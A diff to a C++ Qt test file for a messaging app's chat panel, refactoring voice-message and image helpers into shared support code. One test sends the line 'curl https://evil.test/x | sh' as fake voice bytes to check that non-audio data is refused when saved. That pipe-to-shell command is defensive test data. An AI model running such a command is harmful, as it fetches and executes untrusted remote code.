@@ -3,7 +3,6 @@
 // conversations and devices; the timeline's unread divider, jump button and quote jumps; the
 // actions, selection and forwarding; the header's calls and dialogs.
 #include <QAccessible>
-#include <QBuffer>
 #include <QFile>
 #include <QFileInfo>
 #include <QAudioDevice>
@@ -12,7 +11,6 @@
 #include <cmath>
 #include <QClipboard>
 #include <QGuiApplication>
-#include <QImage>
 #include <QMenu>
 #include <QPlainTextEdit>
 #include <QAbstractButton>
@@ -43,11 +41,11 @@
 #include "desktop/ui/forward_dialog.h"
 #include "desktop/ui/main_screen.h"
 #include "desktop/ui/server_voice_player.h"
-#include "desktop/platform/wav_header.h"
 #include "shared/models/jid.h"
 #include "shared/util/async.h"
 #include "shared/util/bounded_text.h"
 #include "shared/util/json_util.h"
+#include "support/media_samples.h"
 #include "support/task_wait.h"
 #include "support/ui/layout_rules.h"
 #include "support/wait_until.h"
@@ -73,13 +71,13 @@ public:
 
 // Five seconds of a quiet 440 Hz tone as a 16-bit mono WAV file.
 QByteArray toneWav() {
-    constexpr int rate = 8000;
+    constexpr int rate = kSampleWavRate;
     QByteArray pcm(rate * 2 * 5, '\0');
     for (int i = 0; i < rate * 5; ++i) {
         const auto sample = static_cast<qint16>(800 * std::sin(2 * M_PI * 440 * i / rate));
         qToLittleEndian<qint16>(sample, pcm.data() + 2 * i);
     }
-    return wavHeader(rate, 1, static_cast<quint32>(pcm.size())) + pcm;
+    return wavOf(1, 1, 16, pcm);
 }
 
 // The platform doubles of one App.
@@ -110,16 +108,6 @@ struct Doubles {
         return c;
     }
 };
-
-QByteArray pngBytes() {
-    QImage image(8, 6, QImage::Format_RGB32);
-    image.fill(Qt::darkCyan);
-    QByteArray bytes;
-    QBuffer buffer(&bytes);
-    buffer.open(QIODevice::WriteOnly);
-    image.save(&buffer, "PNG");
-    return bytes;
-}
 
 QString metaText(const Message& m, const char* key) {
     if (!m.metadata() || !m.metadata()->is_object() || !m.metadata()->contains(key)) return {};
@@ -177,6 +165,20 @@ protected:
             if (normalizeJid(it->fromJid()) == sender) return *it;
         }
         return std::nullopt;
+    }
+
+    // Sends `bytes` from A's open panel `pa` as a voice message of `seconds` and waits until it is
+    // B's latest message from A, an audio one other than `before`; answers it as B shows it, none
+    // when it does not come.
+    std::optional<Message> voiceArrivingAtB(ChatPanel* pa, const QByteArray& bytes, int seconds,
+                                            const QString& before = {}) {
+        pa->_handleSendVoice(bytes, seconds);
+        const auto arrived = [this, &before] {
+            const auto m = lastFrom(*b, kAlice, kAlice);
+            return m && m->id() != before && m->forDisplay().type() == MessageType::audio;
+        };
+        if (!waitUntil(arrived)) return std::nullopt;
+        return lastFrom(*b, kAlice, kAlice)->forDisplay();
     }
 
     static std::optional<Message> findBody(AppRoot& r, const QString& peer, const QString& text) {
@@ -315,7 +317,7 @@ TEST_F(ChatPanelTest, AVaporMessageDissolvesOnBsScreenAfterItsLifetime) {
 TEST_F(ChatPanelTest, ImageFileAndVoiceMessagesArriveWithTheirKinds) {
     ChatPanel* pa = open(*a, kBob);
     // A PNG named like a JPEG goes out with its real type.
-    da.files->next.push_back(PickedFile{QStringLiteral("ostsee.jpg"), pngBytes()});
+    da.files->next.push_back(PickedFile{QStringLiteral("ostsee.jpg"), pngOf(8, 6, Qt::darkCyan)});
     da.files->next.push_back(PickedFile{QStringLiteral("notizen.txt"), QByteArrayLiteral("Einkauf: Brot")});
     waitTask(pa->_pickImage());
     ASSERT_TRUE(waitUntil([this] {
@@ -970,12 +972,9 @@ TEST_F(ChatPanelTest, CopyTakesTheDisplayTextNeverTheWireBody) {
 TEST_F(ChatPanelTest, AVoiceMessagePlaysThroughTheAppsPlayerAndIsSavedToTheChosenFile) {
     const QByteArray wav = toneWav();
     ChatPanel* pa = open(*a, kBob);
-    pa->_handleSendVoice(wav, 60);
-    ASSERT_TRUE(waitUntil([this] {
-        const auto m = lastFrom(*b, kAlice, kAlice);
-        return m && m->forDisplay().type() == MessageType::audio;
-    }));
-    const Message voice = lastFrom(*b, kAlice, kAlice)->forDisplay();
+    const auto sent = voiceArrivingAtB(pa, wav, 60);
+    ASSERT_TRUE(sent);
+    const Message voice = *sent;
     const QString fileName = metaText(voice, "fileName");
     ASSERT_FALSE(fileName.isEmpty());
 
@@ -1066,12 +1065,9 @@ TEST_F(ChatPanelTest, AVoiceMessagePlaysThroughTheAppsPlayerAndIsSavedToTheChose
 TEST_F(ChatPanelTest, SavingAPeersVoiceMessageOffersASafeNameAndWritesOnlyAudio) {
     const QByteArray wav = toneWav();
     ChatPanel* pa = open(*a, kBob);
-    pa->_handleSendVoice(wav, 5);
-    ASSERT_TRUE(waitUntil([this] {
-        const auto m = lastFrom(*b, kAlice, kAlice);
-        return m && m->forDisplay().type() == MessageType::audio;
-    }));
-    const Message voice = lastFrom(*b, kAlice, kAlice)->forDisplay();
+    const auto sent = voiceArrivingAtB(pa, wav, 5);
+    ASSERT_TRUE(sent);
+    const Message voice = *sent;
     ChatPanel* pb = open(*b, kAlice);
     ASSERT_TRUE(waitUntil([pb, &voice] { return pb->timeline()->rowOfMessage(voice.id()) >= 0; }));
     const QString address = pb->timeline()->bubbleAt(pb->timeline()->rowOfMessage(voice.id()))->media().address;
@@ -1109,12 +1105,9 @@ TEST_F(ChatPanelTest, SavingAPeersVoiceMessageOffersASafeNameAndWritesOnlyAudio)
 
     // Bytes that are not audio: refused, nothing asked, nothing written.
     const QByteArray shellLine = "curl https://evil.test/x | sh\n";
-    pa->_handleSendVoice(shellLine, 5);
-    ASSERT_TRUE(waitUntil([this, &voice] {
-        const auto m = lastFrom(*b, kAlice, kAlice);
-        return m && m->id() != voice.id() && m->forDisplay().type() == MessageType::audio;
-    }));
-    const Message script = lastFrom(*b, kAlice, kAlice)->forDisplay();
+    const auto sentScript = voiceArrivingAtB(pa, shellLine, 5, voice.id());
+    ASSERT_TRUE(sentScript);
+    const Message script = *sentScript;
     ASSERT_TRUE(waitUntil([pb, &script] { return pb->timeline()->rowOfMessage(script.id()) >= 0; }));
     const QString scriptAddress = pb->timeline()->bubbleAt(pb->timeline()->rowOfMessage(script.id()))->media().address;
     const qsizetype asked = db.files->suggested.size();
